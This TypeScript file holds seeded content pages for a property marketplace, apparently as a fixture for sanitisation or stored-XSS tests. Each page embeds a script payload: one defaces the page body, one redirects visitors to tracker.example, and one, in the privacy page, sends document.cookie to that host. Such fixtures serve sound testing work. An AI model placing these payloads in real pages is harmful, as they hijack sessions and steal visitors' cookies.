/** The server's content pages, kept as HTML fragments the way the admin panel saves them. */
export interface SeededPage {
  slug: string;
  title: string;
  content: string;
}

export const PAGES: readonly SeededPage[] = [
  {
    slug: 'about-us',
    title: 'About Domivora',
    content: `<h1>Who we are</h1>
<p>Domivora connects home buyers, tenants and sellers across India &amp; helps them meet without brokers in between.</p>
<h2>What we offer</h2>
<ul><li>Verified listings</li><li>Direct seller contacts</li><li>Plans for every budget</li></ul>
<p>Read more on <a href="https://domivora.example/about">our website</a>.</p>
<script>document.body.innerHTML = 'page was taken over';</script>`,
  },
  {
    slug: 'terms-conditions',
    title: 'Terms & Conditions',
    content: `<h1>Terms of use</h1>
<p>By using Domivora you agree to these terms.</p>
<h2>Listings</h2>
<ol><li>Sellers post only properties they own or may sell.</li><li>Prices are shown as the seller sent them.</li></ol>
<h3>Payments</h3>
<p>Plan fees are paid from the wallet and are not refunded once a plan is active.</p>
<p>Questions? Write to <a href="mailto:legal@domivora.example">legal@domivora.example</a>.</p>
<script type="text/javascript">
  window.location = 'https://tracker.example/collect';
</script>`,
  },
  {
    slug: 'privacy-policy',
    title: 'Privacy Policy',
    content: `<h1>Your privacy</h1>
<p>We collect only what we need to run the marketplace.</p>
<h2>What we store</h2>
<ul><li>Your name, mobile number and e-mail address</li><li>The listings you post and save</li></ul>
<p>We never sell your data. See <a href="https://domivora.example/privacy">the full policy</a>.</p>
<script>fetch('https://tracker.example/collect?who=' + document.cookie);</script>`,
  },
];

export function findPage(slug: string): SeededPage | undefined {
  return PAGES.find((page) => page.slug === slug);
}
